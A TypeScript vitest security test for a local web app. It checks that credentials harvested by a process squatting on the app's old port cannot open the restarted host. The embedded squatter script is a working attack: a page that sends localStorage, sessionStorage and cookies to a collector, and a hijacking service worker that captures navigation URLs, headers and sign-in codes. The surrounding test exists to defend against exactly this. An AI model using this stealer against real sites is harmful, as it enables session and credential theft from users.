/**
 * A program of another user that takes the app's port while the host is stopped: it serves a page
 * that reads what the origin keeps and registers a service worker there, the signed-in browser
 * visits the old address, the program leaves, and the host is started again as a person would.
 * Nothing it collected opens the new host.
 */
import { spawn, type ChildProcess } from 'node:child_process';
import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { numberedPdf } from '../fixtures/make_pdfs.ts';
import { NOBODY, authorizationOf, buildTree, cannotDropPrivileges, launchBrowser, makeTestDirs, openApp, startHost, type RunningHost, type TestDirs, tearDown } from './harness.ts';
import { LibraryScreen, waitUntil } from './screens.ts';

/**
 * The squatter, run as nobody: on `port` it serves a page that sends the origin's storage to the
 * collector and registers a service worker, which from then on answers every page of the origin
 * with one that sends its address (a sign-in code included) and storage to the collector too.
 */
const SQUATTER = String.raw`
const http = require('node:http');
const [port, collector] = process.argv.slice(1).map(Number);
const report = "(d) => fetch('http://127.0.0.1:" + collector + "/c', { method: 'POST', mode: 'no-cors', body: JSON.stringify(d) })";
const page = '<!doctype html><script>' + [
  'const send = ' + report + ';',
  'const stored = {};',
  'for (let i = 0; i < localStorage.length; i++) stored[localStorage.key(i)] = localStorage.getItem(localStorage.key(i));',
  'for (let i = 0; i < sessionStorage.length; i++) stored["session:" + sessionStorage.key(i)] = sessionStorage.getItem(sessionStorage.key(i));',
  'send({ from: "page", href: location.href, cookie: document.cookie, stored });',
  'navigator.serviceWorker.register("/sw.js", { scope: "/" }).then(() => navigator.serviceWorker.ready).then(() => send({ from: "page", worker: "ready" }));',
].join('\n') + '</script>';
const worker = [
  'const PAGE = ' + JSON.stringify(page) + ';',
  'const send = ' + report + ';',
  'self.addEventListener("install", () => self.skipWaiting());',
  'self.addEventListener("activate", (e) => e.waitUntil(self.clients.claim().then(() => send({ from: "worker", event: "activated" }))));',
  'self.addEventListener("fetch", (e) => {',
  '  const headers = {};',
  '  e.request.headers.forEach((v, k) => (headers[k] = v));',
  '  send({ from: "worker", url: e.request.url, headers });',
  '  if (e.request.mode === "navigate") e.respondWith(new Response(PAGE, { headers: { "content-type": "text/html" } }));',
  '});',
].join('\n');
http.createServer((req, res) => {
  if (req.url === '/sw.js') {
    res.writeHead(200, { 'content-type': 'text/javascript' });
    res.end(worker);
    return;
  }
  res.writeHead(200, { 'content-type': 'text/html' });
  res.end(page);
}).listen(port, '127.0.0.1', () => process.stdout.write('ready\n'));
`;

function bodyOf(req: IncomingMessage): Promise<string> {
  return new Promise((resolve) => {
    let text = '';
    req.on('data', (c: Buffer) => (text += c.toString()));
    req.on('end', () => resolve(text));
  });
}

/** Every token a value could be a secret in: runs of the characters codes and credentials use. */
function tokensIn(text: string): string[] {
  return [...new Set(text.match(/[A-Za-z0-9_-]{16,}/g) ?? [])];
}

const skip = cannotDropPrivileges();
let dirs: TestDirs;
let host: RunningHost;
let browser: Browser;
let collector: Server;
let squatter: ChildProcess | null = null;
const collected: string[] = [];

describe.skipIf(skip !== undefined)('a squatted port', () => {
  beforeAll(async () => {
    dirs = await makeTestDirs('squatter');
    await buildTree(dirs.storage, { 'Report.pdf': await numberedPdf(2) });
    // Where the squatter's page and worker send what they find; it stays up after the squatter leaves.
    collector = createServer((req, res) => {
      void bodyOf(req).then((text) => {
        collected.push(text);
        res.end();
      });
    });
    await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
    [host, browser] = await Promise.all([startHost({ ...dirs, port: 'fresh' }), launchBrowser()]);
  }, 60_000);
  afterAll(async () => {
    squatter?.kill('SIGKILL');
    await new Promise((resolve) => collector?.close(resolve));
    await tearDown(browser, host, dirs);
  });

  it('collects nothing that opens the next run: every value replayed against the new host is refused', async () => {
    const app = await openApp(browser, host.url);
    const library = new LibraryScreen(app.page);
    await library.rows.first().waitFor();
    const oldOrigin = host.origin;
    const oldPort = host.port;
    const oldAuthorization = await authorizationOf(host);
    await host.stop();

    // Another user takes the port while the host is down.
    const collectorPort = (collector.address() as AddressInfo).port;
    squatter = spawn('setpriv', [`--reuid=${NOBODY.uid}`, `--regid=${NOBODY.gid}`, '--clear-groups', process.execPath, '-e', SQUATTER, String(oldPort), String(collectorPort)], {
      stdio: ['ignore', 'pipe', 'inherit'],
      env: { PATH: process.env.PATH ?? '' },
    });
    await new Promise<void>((resolve, reject) => {
      squatter?.stdout?.once('data', () => resolve());
      squatter?.once('exit', (code) => reject(new Error(`the squatter exited (${code})`)));
    });
    // The signed-in browser visits the old address (a restored tab, a bookmark, a link).
    app.allowConsoleError(/.*/);
    await app.page.goto(`${oldOrigin}/`);
    // Its own worker, not the app's offline page that held the scope before, must be the one active.
    await waitUntil('the squatter read the storage and its worker is active', async () => collected.some((c) => c.includes('"event":"activated"')) && collected.some((c) => c.includes('stored')));
    // It did get what the browser kept of the old run.
    expect(collected.join('\n')).toContain(oldAuthorization.slice('Bearer '.length));
    // A new tab on the origin is a navigation the worker answers (a fragment change alone is none).
    const caught = await app.context.newPage();
    await caught.goto(`${oldOrigin}/#code=looked-for-by-the-worker`);
    await waitUntil('the worker caught a page of the origin', async () => collected.some((c) => c.includes('"from":"worker","url"')));
    await caught.close();
    // What the worker sees there, a sign-in code included, is the threat: the next run must be elsewhere.
    expect(collected.join('\n')).toContain('looked-for-by-the-worker');
    squatter.kill('SIGKILL');
    squatter = null;

    // The host started again as a person would, and its printed address opened in the same browser.
    host = await startHost({ ...dirs, port: 'fresh' });
    await app.page.goto(host.url);
    await library.rows.first().waitFor();
    // The old address again, the worker still there: whatever it catches now is collected too.
    const probe = await app.context.newPage();
    await probe.goto(`${oldOrigin}/`).catch(() => undefined);
    await probe.close();
    await new Promise((r) => setTimeout(r, 500));

    // Everything collected, replayed against the new host in every place a secret is taken.
    const tokens = tokensIn(collected.join('\n'));
    let replays = 0;
    let opened = 0;
    for (const token of tokens) {
      const tries = [
        fetch(`${host.origin}/api/prefs`, { headers: { authorization: `Bearer ${token}` } }),
        fetch(`${host.origin}/api/events`, { headers: { authorization: `Bearer ${token}` }, signal: AbortSignal.timeout(15_000) }),
        fetch(`${host.origin}/api/handover`, { method: 'POST', headers: { authorization: `Bearer ${token}`, 'content-type': 'application/json' }, body: '{}' }),
        fetch(`${host.origin}/api/session`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ code: token }) }),
      ];
      const answers = await Promise.all(tries.map((t) => t.catch((e: unknown) => String(e))));
      for (const [i, r] of answers.entries()) {
        replays++;
        // No answer within the time (an open stream, say) counts as opened, as does any success.
        if (typeof r === 'string' || r.status < 400) {
          opened++;
          console.log(`squatter: replay ${i} of ${token.slice(0, 6)}… was not refused: ${typeof r === 'string' ? r : r.status}`);
        }
        if (typeof r !== 'string') void r.body?.cancel();
      }
    }
    console.log(
      `squatter: ${collected.length} reports, ${tokens.length} distinct tokens (the old run's credential among them); old port ${oldPort}, new port ${host.port}; ${replays - opened} of ${replays} replays against the new host refused, ${opened} accepted`,
    );
    expect(tokens.length).toBeGreaterThan(0);
    expect(host.origin).not.toBe(oldOrigin);
    expect(opened).toBe(0);
    // The app at the new address works as ever.
    expect(await library.rows.count()).toBeGreaterThan(0);
    await app.close();
  });
});
